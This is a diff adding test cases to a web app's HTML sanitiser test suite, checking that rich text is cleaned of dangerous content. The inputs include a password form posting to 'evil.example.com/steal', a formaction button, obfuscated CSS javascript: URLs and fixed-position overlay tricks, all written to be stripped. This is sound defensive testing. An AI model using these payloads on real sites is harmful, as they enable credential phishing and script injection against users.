@@ -1,12 +1,15 @@
 // @vitest-environment jsdom
 // The sanitiser is checked against a spec-faithful HTML parser: happy-dom's
 // DOM hides element names from DOMPurify and its parser differs on the tricky cases.
-import { describe, expect, it } from 'vitest'
+import { describe, expect, it, onTestFinished } from 'vitest'
 import { mount } from '@vue/test-utils'
 import { formatRichText, sanitizeHtml } from './richtext'
 import RichText from './RichText.vue'
 
-const FORBIDDEN_TAGS = ['script', 'style', 'iframe', 'frame', 'object', 'embed', 'svg', 'math', 'base', 'link', 'meta']
+const FORBIDDEN_TAGS = [
+  'script', 'style', 'iframe', 'frame', 'object', 'embed', 'svg', 'math', 'base', 'link', 'meta',
+  'form', 'input', 'button', 'select', 'textarea', 'dialog',
+]
 const URL_ATTRS = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'poster', 'background']
 
 function parse(html: string): HTMLElement {
@@ -71,6 +74,8 @@ describe('sanitizeHtml', () => {
     ['inline styles', '<p style="color: rgb(255, 0, 0); text-align: center;">红字</p><span style="font-size: 16px;">字</span>'],
     ['web pictures', '<p><img src="http://img.example.com/a.png" alt="校门" width="600"><img src="https://img.example.com/b.jpg"></p>'],
     ['line breaks', '<p>一行<br>二行</p>'],
+    ['widths, alignment and a web background', '<p>前言</p><p style="text-align: center; width: 80%; background: url(&quot;https://img.example.com/bg.png&quot;);">居中</p>'],
+    ['a jump to a heading in the text', '<p><a href="#s2">见第二节</a></p><h3 id="s2">第二节</h3>'],
   ])('keeps %s as they are', (_, input) => {
     expect(sanitizeHtml(input)).toBe(input)
   })
@@ -82,6 +87,95 @@ describe('sanitizeHtml', () => {
       ['https://www.example.edu.cn/zs', '_blank', 'noopener noreferrer', null],
       ['mailto:zs@example.edu.cn', '_blank', 'noopener noreferrer', null],
     ])
+  })
+
+  // Each case follows ordinary content: the parser drops some tags at the very start on its own.
+  it.each([
+    ['a style element', '<p>正文</p><style>p{color:red}</style>', '<p>正文</p>'],
+    [
+      'a password form posting away',
+      '<p>正文</p><form action="https://evil.example.com/steal" method="post"><input type="password" name="pw"><button>登录</button></form>',
+      '<p>正文</p>登录',
+    ],
+    ['a button that posts', '<p>正文</p><button formaction="https://evil.example.com/" type="submit">领取</button>', '<p>正文</p>领取'],
+    ['a list box and a text box', '<p>正文</p><select><option>北京</option></select><textarea>说明</textarea>', '<p>正文</p>北京说明'],
+    ['a field set with an output', '<p>正文</p><fieldset><legend>分组</legend><output>1</output></fieldset>', '<p>正文</p><legend>分组</legend>1'],
+    ['an open dialog', '<p>正文</p><dialog open>公告</dialog>', '<p>正文</p>公告'],
+    ['a popover', '<p>正文</p><div popover="manual" id="pop">浮层</div>', '<p>正文</p><div id="pop">浮层</div>'],
+    [
+      'popover and command triggers',
+      '<p>正文</p><span popovertarget="pop" popovertargetaction="show" command="show-modal" commandfor="dlg">打开</span>',
+      '<p>正文</p><span>打开</span>',
+    ],
+    ['a class borrowing the app\'s overlay', '<p>正文</p><div class="van-overlay">遮罩</div>', '<p>正文</p><div>遮罩</div>'],
+  ])('removes %s after ordinary content', (_, input, expected) => {
+    expect(sanitizeHtml(input)).toBe(expected)
+  })
+
+  it.each([
+    ['ftp', 'ftp://files.example.com/a.pdf'],
+    ['sms', 'sms:10086'],
+    ['xmpp', 'xmpp:zs@example.edu.cn'],
+  ])('takes the address off a %s link', (_, href) => {
+    expect(sanitizeHtml(`<p>正文</p><a href="${href}">下载</a>`)).toBe('<p>正文</p><a>下载</a>')
+  })
+
+  it('keeps a jump within the text in the page and sends web links of an image map outside', () => {
+    const out = parse(
+      sanitizeHtml(
+        '<p>正文</p><a href="#s2" target="_blank">第二节</a><img src="https://img.example.com/map.png" usemap="#m">' +
+          '<map name="m"><area shape="rect" coords="0,0,10,10" href="https://www.example.edu.cn/"><area shape="rect" coords="10,0,20,10" href="#s2" target="_top"><area coords="20,0,30,10" href="ftp://x.example.com/"></map>',
+      ),
+    )
+    const links = Array.from(out.querySelectorAll('a, area'))
+    expect(links.map((a) => [a.tagName, a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')])).toEqual([
+      ['A', '#s2', null, null],
+      ['AREA', 'https://www.example.edu.cn/', '_blank', 'noopener noreferrer'],
+      ['AREA', '#s2', null, null],
+      ['AREA', null, null, null],
+    ])
+  })
+
+  describe('styles, read as the CSS parser reads them', () => {
+    const box = (style: string) => `<p>正文</p><p style="${style}">浮层</p>`
+    const styleOf = (html: string) => parse(html).querySelectorAll('p')[1]!.getAttribute('style')
+
+    it.each([
+      ['a hex escape', 'background: url(&quot;\\6a avascript:alert(1)&quot;)'],
+      ['a comment inside the scheme', 'background: url(java/**/script:alert(1))'],
+      ['a line continuation', 'background: url(&quot;java\\\nscript:alert(1)&quot;)'],
+      ['full-width letters', 'width: ｅｘｐｒｅｓｓｉｏｎ(alert(1))'],
+      ['a comment opener hidden in a string', 'content: &quot;/*&quot;; background: url(javascript:alert(1)); content: &quot;*/&quot;'],
+      ['a comment opener hidden in a bare address', 'background: url(https://img.example.com/*); background-image: url(http://track.example.com/); --x: 1*/'],
+      ['a plain web address', 'background: url(http://img.example.com/bg.png)'],
+      ['an ftp address', 'background-image: url(ftp://files.example.com/bg.png)'],
+      ['a relative address', 'background: url(/uploads/bg.png)'],
+      ['a data address', 'background: URL(data:image/png;base64,AAAA)'],
+      ['a bare string as an address', 'background-image: image-set(&quot;javascript:alert(1)&quot; 1x)'],
+    ])('drops a style with %s', (_, style) => {
+      expect(styleOf(sanitizeHtml(box(style)))).toBeNull()
+    })
+
+    it.each([
+      ['fixed', 'color: red; position: fixed; top: 0; width: 100%'],
+      ['sticky', 'color: red; position: sticky; top: 0; width: 100%'],
+      ['fixed, important', 'color: red; position:fixed !important; top: 0; width: 100%'],
+      ['variable', 'color: red; --p: fixed; position: var(--p); top: 0; width: 100%'],
+    ])('takes a %s position off and keeps the rest', (_, style) => {
+      const p = parse(sanitizeHtml(box(style))).querySelectorAll('p')[1] as HTMLElement
+      expect(p.style.position).toBe('')
+      expect(p.style.color).toBe('red')
+      expect(p.style.width).toBe('100%')
+    })
+
+    it('drops an escaped fixed position too', () => {
+      expect(styleOf(sanitizeHtml(box('posit\\69on: fixed; top: 0'))) ?? '').not.toMatch(/fixed|\\/)
+    })
+
+    it('keeps relative and absolute positions', () => {
+      const out = sanitizeHtml('<p>正文</p><p style="position: relative;">一</p><span style="position: absolute; left: 0px;">二</span>')
+      expect(out).toBe('<p>正文</p><p style="position: relative;">一</p><span style="position: absolute; left: 0px;">二</span>')
+    })
   })
 
   it('drops pictures that do not come from the web but keeps the text around them', () => {
@@ -115,6 +209,25 @@ describe('formatRichText', () => {
     expect(out).toBe('<p>正文</p>')
   })
 
+  it('judges a picture\'s style again after fitting it, when the rewrite has decoded its escapes', () => {
+    const out = formatRichText(
+      '<p>正文</p><img src="https://img.example.com/a.png" style="color: red; background: url(&quot;\\6a avascript:alert(1)&quot;)">',
+    )
+    const img = parse(out).querySelector('img')!
+    expect(img.getAttribute('style')).not.toMatch(/url|script|\\/i)
+    expect(img.style.maxWidth).toBe('100%')
+    expect(img.style.height).toBe('auto')
+  })
+
+  it('drops a fixed position from a fitted picture but keeps its border', () => {
+    const img = parse(
+      formatRichText('<p>正文</p><img src="https://img.example.com/a.png" style="position: fixed; inset: 0; border: 2px solid;">'),
+    ).querySelector('img')!
+    expect(img.style.position).toBe('')
+    expect(img.style.border).toContain('2px')
+    expect(img.style.maxWidth).toBe('100%')
+  })
+
   it('leaves pictures alone when only sanitising', () => {
     expect(sanitizeHtml('<img src="https://img.example.com/a.png">')).toBe('<img src="https://img.example.com/a.png">')
   })
@@ -128,6 +241,50 @@ describe('RichText', () => {
     expect(w.find('img').exists()).toBe(false)
     await w.setProps({ html: '<table><tbody><tr><td>计算机</td></tr></tbody></table>' })
     expect(w.find('td').text()).toBe('计算机')
+  })
+
+  it('scrolls to a heading for a jump within the text and leaves the address bar alone', async () => {
+    const scrolled: Element[] = []
+    // The test DOM has no layout, hence no scrolling of its own.
+    const had = Object.getOwnPropertyDescriptor(Element.prototype, 'scrollIntoView')
+    Element.prototype.scrollIntoView = function (this: Element) {
+      scrolled.push(this)
+    }
+    onTestFinished(() => {
+      if (had) Object.defineProperty(Element.prototype, 'scrollIntoView', had)
+      else delete (Element.prototype as Partial<Element>).scrollIntoView
+    })
+    const before = location.href
+    const w = mount(RichText, {
+      props: { html: '<p><a href="#s2">见第二节</a><a href="#none">无处</a></p><h3 id="s1">第一节</h3><h3 id="s2">第二节</h3>' },
+      attachTo: document.body,
+    })
+    const jump = new MouseEvent('click', { bubbles: true, cancelable: true })
+    w.find('a[href="#s2"]').element.dispatchEvent(jump)
+    expect(jump.defaultPrevented).toBe(true)
+    expect(scrolled.map((el) => el.textContent)).toEqual(['第二节'])
+    const nowhere = new MouseEvent('click', { bubbles: true, cancelable: true })
+    w.find('a[href="#none"]').element.dispatchEvent(nowhere)
+    expect(nowhere.defaultPrevented).toBe(true)
+    expect(scrolled).toHaveLength(1)
+    expect(location.href).toBe(before)
+    w.unmount()
+  })
+
+  it('lets a web link open on its own', () => {
+    const w = mount(RichText, { props: { html: '<p><a href="https://www.example.edu.cn/">招生网</a></p>' }, attachTo: document.body })
+    const a = w.find('a').element
+    // Stop the default action outside the component, where it would otherwise open a window.
+    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
+    let preventedInside = true
+    document.addEventListener('click', (e) => {
+      preventedInside = e.defaultPrevented
+      e.preventDefault()
+    }, { once: true })
+    a.dispatchEvent(click)
+    expect(preventedInside).toBe(false)
+    expect(a.getAttribute('target')).toBe('_blank')
+    w.unmount()
   })
 
   it.each([undefined, null, ''])('shows an empty body for %s', (html) => {
